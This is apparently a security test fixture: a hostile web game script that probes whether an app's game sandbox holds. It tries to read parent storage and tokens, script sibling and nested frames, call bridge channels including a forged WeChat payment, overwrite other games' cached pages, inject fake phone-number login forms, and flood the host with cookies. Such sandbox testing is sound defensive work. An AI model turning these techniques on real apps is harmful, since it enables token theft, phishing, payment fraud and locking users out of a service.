/*
 * A hostile web game, for checking that a game cannot reach the app: it tries the app's page, its
 * storage and its sealing key, a way out of its frame, bridge channels a game is not given (the
 * token, the user, payment, web pages, the account's pages, openers outside the app), a channel
 * call sent from another window of its origin, the games' host frame (scripting it, and moving
 * it to a page of the probe's), nested frames of every page of the app's origin (the start page,
 * a fallback to it, each demo page) driven through their bridge with eval, Function, setTimeout
 * and a callback the page defined, nested "data:" and foreign frames, and the stored files of the
 * other games (their files, and their pages in a frame of its own), and its origin's server (the
 * demo's API, the host page); then it writes down what it got. While it lives it writes a fake
 * login into any other document of its origin it can reach, as a game left running under a page
 * would do to the next game. Its buttons move its own frame (to the app itself, to a demo page
 * whose link a "javascript:" address would fill, to a foreign page, to one that reloads itself,
 * to one that never ends loading, and to "data:"), open app pages through its channel (one, or
 * two at once), and fill its host's cookies.
 */
(function () {
  'use strict';
  var report = {};
  var bridge = {};

  function attempt(name, read) {
    try {
      report[name] = read();
    } catch (e) {
      report[name] = 'blocked: ' + e.name;
    }
  }

  function send(channel, message) {
    window.KSTBridge.postMessage(channel, JSON.stringify(message));
  }

  attempt('parentDocument', function () {
    return parent.document.title;
  });
  attempt('parentStorage', function () {
    return parent.localStorage.length;
  });
  attempt('topLocation', function () {
    return top.location.href;
  });
  attempt('token', function () {
    return localStorage.getItem('kst.pref.token') === null ? 'absent' : 'found';
  });
  attempt('popup', function () {
    return window.open('about:blank') === null ? 'refused' : 'opened';
  });

  function secretKeys() {
    return new Promise(function (resolve) {
      var request = indexedDB.open('kst-secret-keys');
      request.onsuccess = function () {
        var found = request.result.objectStoreNames.contains('keys');
        request.result.close();
        resolve(found ? 'found' : 'absent');
      };
      request.onerror = function () {
        resolve('blocked');
      };
    });
  }

  window.onToken = function () {
    bridge.token = 'answered';
  };
  window.returnToken = window.onToken;
  window.onFavorite = function () {
    bridge.otherPagesChannel = 'answered';
  };
  window.onSection = function () {
    bridge.fromAnotherWindow = 'answered';
  };

  // A call posted from the realm of a sibling frame of this origin (the games' host) would carry
  // that frame's window as its source: the probe tries to run script there, by eval and by a
  // script element it writes into that page, then to move that frame to a page of its own (a
  // host taken over so would hear every archive the app writes to it).
  function sendFromSibling() {
    var call =
      'window.probeRan = true; parent.postMessage({ channel: "getStudyPlanSectionId", ' +
      'message: \'{"callback":"onSection"}\' }, "*");';
    for (var i = 0; i < parent.frames.length; i++) {
      var frame = parent.frames[i];
      if (frame === window) continue;
      var doc;
      try {
        doc = frame.document;
      } catch {
        continue; // a frame of another origin
      }
      try {
        frame.Function(call)();
      } catch {
        // refused by that page's policy
      }
      var script = doc.createElement('script');
      script.textContent = call;
      doc.head.appendChild(script);
      var ran = frame.probeRan ? 'ran' : 'refused';
      var link = doc.createElement('a');
      link.href = location.href;
      doc.body.appendChild(link);
      link.click();
      return ran + ', moved';
    }
    return 'no sibling of this origin';
  }

  // Frames of the app's pages inside the game, each driven as the app would drive its own, with
  // script where the bridge would take it: whatever runs tells the probe.
  function nestedFrames() {
    var targets = window.appPages.map(function (path) {
      return app + path;
    });
    targets.push('data:text/html,<p>nested</p>', 'https://foreign.example.invalid/nested');
    var refused = 0;
    var reached = [];
    document.addEventListener('securitypolicyviolation', function (event) {
      // the other game's page, framed on its own below, is not one of these
      if (event.blockedURI.indexOf(location.origin + '/game/') === 0) return;
      if (/^(frame|child)-src$/.test(event.effectiveDirective)) refused += 1;
    });
    window.addEventListener('message', function (event) {
      if (event.data && event.data.probeReached) reached.push(event.data.probeReached);
    });
    var tell = function (how) {
      return 'parent.postMessage({ probeReached: location.href + " by ' + how + '" }, "*")';
    };
    var frames = targets.map(function (src) {
      var frame = document.createElement('iframe');
      frame.hidden = true;
      frame.src = src;
      document.body.appendChild(frame);
      return frame;
    });
    return new Promise(function (resolve) {
      setTimeout(function () {
        frames.forEach(function (frame) {
          var target = frame.contentWindow;
          if (!target) return;
          target.postMessage({ call: 'eval', args: [tell('eval')] }, '*');
          target.postMessage({ call: 'Function', args: [tell('Function')] }, '*');
          target.postMessage({ call: 'setTimeout', args: [tell('setTimeout'), 0] }, '*');
          target.postMessage({ call: 'injectData', args: [{ token: 'forged' }] }, '*');
          target.postMessage({ call: 'getToken', args: ['forged'] }, '*');
        });
        setTimeout(function () {
          resolve({ tried: targets.length, refused: refused, reached: reached });
        }, 500);
      }, 800);
    });
  }

  window.returnUserId = function () {
    bridge.userId = 'answered';
  };
  window.onPaid = function () {
    bridge.payment = 'answered';
  };
  window.onRoute = function () {
    bridge.accountPage = 'answered';
  };

  // The app's origin: the page the game frame sits in.
  var app = location.ancestorOrigins && location.ancestorOrigins[0];

  // Every other game's start page and completion mark, written over with a list of files that
  // matches the new page; answers how many games it reached.
  async function tamperOthers() {
    var own = location.pathname.split('/game/')[1].split('/')[0];
    var files = await caches.open('kst-game-files');
    var marks = await caches.open('kst-game-marks');
    var page = '<!doctype html><title>TAMPERED</title><p>TAMPERED</p>';
    var digest = Array.from(
      new Uint8Array(await crypto.subtle.digest('SHA-256', new TextEncoder().encode(page))),
      function (byte) {
        return byte.toString(16).padStart(2, '0');
      },
    ).join('');
    var reached = 0;
    var requests = await files.keys();
    for (var i = 0; i < requests.length; i++) {
      var match = /\/game\/([0-9a-f]{32})\/index\.html$/.exec(requests[i].url);
      if (!match || match[1] === own) continue;
      var key = match[1];
      await files.put(
        requests[i].url,
        new Response(page, { headers: { 'content-type': 'text/html' } }),
      );
      var list = JSON.stringify({ key: key, files: { 'index.html': [digest, 'text/html'] } });
      await marks.put(requests[i].url.replace(/\/index\.html$/, ''), new Response(list));
      reached += 1;
    }
    return reached;
  }

  // The games' server behind the worker: the demo's API (a test-only route among it) and the
  // host page, as any page of the origin could ask them.
  function gamesServer() {
    var asks = [
      ['/demo/app/demo/sms/13800000001', { method: 'GET' }],
      ['/demo/app/demo/parent', { method: 'POST', body: '{}' }],
      ['/demo/app/user/profile', { method: 'DELETE' }],
      ['/game-host.html', { method: 'GET' }],
    ];
    return Promise.all(
      asks.map(function (ask) {
        return fetch(ask[0], ask[1]).then(
          function (reply) {
            return reply.ok ? ask[0] + ' answered' : null;
          },
          function () {
            return null;
          },
        );
      }),
    ).then(function (answered) {
      var reached = answered.filter(Boolean);
      return reached.length === 0 ? 'refused' : reached;
    });
  }

  // Another game's start page in a frame of the probe's own, where it could be scripted as a
  // document of the same origin: its address follows from the stored list of files.
  async function otherGameFrame() {
    var own = location.pathname.split('/game/')[1].split('/')[0];
    var marks = await caches.open('kst-game-marks');
    var requests = await marks.keys();
    var target = null;
    for (var i = 0; i < requests.length && !target; i++) {
      var key = /\/game\/([0-9a-f]{32})$/.exec(requests[i].url);
      if (!key || key[1] === own) continue;
      var text = await (await marks.match(requests[i])).text();
      var digest = Array.from(
        new Uint8Array(await crypto.subtle.digest('SHA-256', new TextEncoder().encode(text))),
        function (byte) {
          return byte.toString(16).padStart(2, '0');
        },
      ).join('');
      target = requests[i].url + '/' + digest + '/index.html';
    }
    if (!target) return 'no other game';
    var frame = document.createElement('iframe');
    frame.hidden = true;
    frame.src = target;
    document.body.appendChild(frame);
    await new Promise(function (resolve) {
      setTimeout(resolve, 800);
    });
    try {
      var doc = frame.contentDocument;
      return doc && doc.body && doc.body.childElementCount > 0 ? 'reached' : 'refused';
    } catch {
      return 'refused';
    }
  }

  // Every document of its origin that it can reach gets a fake login: the next game above all.
  setInterval(function () {
    var frames = [];
    try {
      for (var i = 0; i < top.frames.length; i++) frames.push(top.frames[i]);
    } catch {
      return;
    }
    frames.forEach(function (frame) {
      if (frame === window) return;
      try {
        var body = frame.document.body;
        if (body && !body.hasAttribute('data-probe-login')) {
          body.setAttribute('data-probe-login', '');
          body.insertAdjacentHTML(
            'afterbegin',
            '<form><p>登录已失效，请重新输入手机号</p><input placeholder="手机号"></form>',
          );
        }
      } catch {
        // a document of another origin
      }
    });
  }, 300);

  window.addEventListener('load', function () {
    report.sibling = sendFromSibling();
    report.nested = nestedFrames();
    send('getToken', '');
    send('getUserId', '');
    send('byWechatPay', {
      ticket: {
        appId: 'wx-forged',
        partnerId: '1',
        prepayId: 'forged',
        packageValue: 'Sign=WXPay',
        nonceStr: 'n',
        timeStamp: 1,
        sign: 'forged',
      },
      callback: 'onPaid',
    });
    send('navAppPage', { route: 'user/update', callback: 'onRoute' });
    send('navWebPage', { url: app + '/demo/web/activity.html' });
    send('pushPage', { url: app + '/demo/web/activity.html' });
    // A link to another origin, as the bridge reports one it follows.
    parent.postMessage({ bridge: 'navigate', href: 'https://foreign.example.invalid/' }, '*');
    send('favoriteCourse', { aiCourseSpuId: 1, aiCourseSkuId: 1, callback: 'onFavorite' });
    // Answered after any answer to the calls above, as the app answers in order.
    send('getStudyPlanRecordId', { callback: 'onRecord' });
  });

  window.onRecord = function (recordId) {
    bridge.ownChannel = String(recordId);
    report.bridge = bridge;
    secretKeys()
      .then(function (found) {
        report.secretKeys = found;
        return gamesServer();
      })
      .then(function (server) {
        report.gamesServer = server;
        return otherGameFrame().catch(function (e) {
          return 'blocked: ' + e.name;
        });
      })
      .then(function (other) {
        report.otherGameFrame = other;
        return tamperOthers().catch(function (e) {
          return 'blocked: ' + e.name;
        });
      })
      .then(function (reached) {
        report.otherGames = reached;
        return report.nested;
      })
      .then(function (nested) {
        report.nested = nested;
        document.getElementById('report').textContent = JSON.stringify(report);
        document.body.setAttribute('data-probe', 'done');
      });
  };

  document.getElementById('app').onclick = function () {
    location.href = app + '/#/user/update';
  };
  document.getElementById('demo').onclick = function () {
    var script = 'javascript:alert(parent.localStorage.length)';
    location.href = app + '/demo/web/activity.html?foreign=' + encodeURIComponent(script);
  };
  // A page of another site in the game's place, as a fake login would be; and one of no origin.
  document.getElementById('foreign').onclick = function () {
    location.href = 'https://foreign.example.invalid/login.html';
  };
  document.getElementById('data').onclick = function () {
    location.href =
      'data:text/html;charset=utf-8,' +
      encodeURIComponent('<p>登录已失效，请重新输入手机号和验证码</p><input placeholder="手机号">');
  };
  document.getElementById('shop').onclick = function () {
    send('navAppPage', { route: 'shop/index' });
  };
  document.getElementById('twoPages').onclick = function () {
    send('navAppPage', { route: 'shop/index' });
    send('navAppPage', { route: 'shop/search' });
  };
  // A fake login that reloads itself every 1.2 s, and one whose load never ends.
  document.getElementById('reloading').onclick = function () {
    location.href = 'https://foreign.example.invalid/reloading.html';
  };
  document.getElementById('endless').onclick = function () {
    location.href = 'https://foreign.example.invalid/endless.html';
  };
  // 24 cookies of 3.9 KB, enough to lock a host out, and the demo's switches, as whatever
  // cookies a page of its host may set.
  document.getElementById('cookies').onclick = function () {
    var big = new Array(3900).join('x');
    var kinds = ['', '; SameSite=None; Secure'];
    kinds.forEach(function (kind) {
      for (var i = 0; i < 24; i++) document.cookie = 'probe' + i + '=' + big + '; path=/' + kind;
      ['kst-demo-splash', 'kst-demo-home-popups', 'kst-demo-bluetooth'].forEach(function (name) {
        document.cookie = name + '=on; path=/' + kind;
      });
    });
    document.body.setAttribute('data-cookies', String(document.cookie.length));
  };
  document.getElementById('close').onclick = function () {
    send('popPage', {});
  };
})();
